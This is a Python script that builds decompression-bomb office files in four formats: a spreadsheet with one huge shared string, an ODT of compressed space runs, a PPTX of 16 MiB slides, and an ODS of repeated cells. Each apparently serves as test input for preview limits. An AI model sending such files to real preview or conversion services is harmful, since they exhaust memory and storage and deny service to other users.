#!/usr/bin/env python3
"""Writes small office files whose parts inflate to far more than a preview may hold.

office_bombs.py KIND OUT, KIND one of:
  xlsx        one 64 KiB shared string named by 100,000 cells
  odt         31 MiB of <text:s text:c="1000"/> (1.4 GB of spaces), then one word
  pptx        21 slides, each one text frame of 16 MiB
  ods         1,010 rows of ten repeated cells, each 64 KiB of text, every row repeated ten times
"""
import sys
import zipfile

kind, out = sys.argv[1], sys.argv[2]
z = zipfile.ZipFile(out, "w", zipfile.ZIP_DEFLATED, compresslevel=9)


def chunks(head, unit, count, tail):
    """The part as pieces: head, unit repeated count times, tail (never whole in memory)."""
    yield head.encode()
    per = max(1, 65536 // len(unit))
    block = (unit * per).encode()
    for _ in range(count // per):
        yield block
    yield (unit * (count % per)).encode()
    yield tail.encode()


def member(name, pieces):
    with z.open(name, "w", force_zip64=True) as f:
        for p in pieces:
            f.write(p)


if kind == "xlsx":
    z.writestr("[Content_Types].xml", "<Types/>")
    z.writestr("xl/workbook.xml", '<workbook><sheets><sheet name="S" sheetId="1" r:id="rId1"/></sheets></workbook>')
    z.writestr("xl/_rels/workbook.xml.rels",
               '<Relationships><Relationship Id="rId1" Target="worksheets/sheet1.xml"/></Relationships>')
    z.writestr("xl/sharedStrings.xml", "<sst><si><t>" + "long" * 16384 + "</t></si><si><t>short</t></si></sst>")
    rows = "".join('<row r="%d"><c r="A%d" t="s"><v>0</v></c></row>' % (i, i) for i in range(1, 100001))
    z.writestr("xl/worksheets/sheet1.xml",
               '<worksheet><sheetData><row r="1"><c r="B1" t="s"><v>1</v></c></row>' + rows + "</sheetData></worksheet>")
elif kind == "odt":
    member("content.xml", chunks("<office:document-content><office:body><office:text><text:p>",
                                 '<text:s text:c="1000"/>', (31 << 20) // 23,
                                 "word</text:p></office:text></office:body></office:document-content>"))
elif kind == "pptx":
    for n in range(1, 22):
        member("ppt/slides/slide%d.xml" % n,
               chunks("<p:sld><p:txBody><a:p><a:r><a:t>slide%d " % n, "x", 16 << 20, "</a:t></a:r></a:p></p:txBody></p:sld>"))
elif kind == "ods":
    cell = '<table:table-cell table:number-columns-repeated="10"><text:p>' + "c" * 65536 + "</text:p></table:table-cell>"
    row = '<table:table-row table:number-rows-repeated="10">' + cell + "</table:table-row>"
    member("content.xml", chunks("<office:document-content><office:body><office:spreadsheet><table:table>",
                                 row, 101, "</table:table></office:spreadsheet></office:body></office:document-content>"))
else:
    sys.exit("unknown kind " + kind)
z.close()
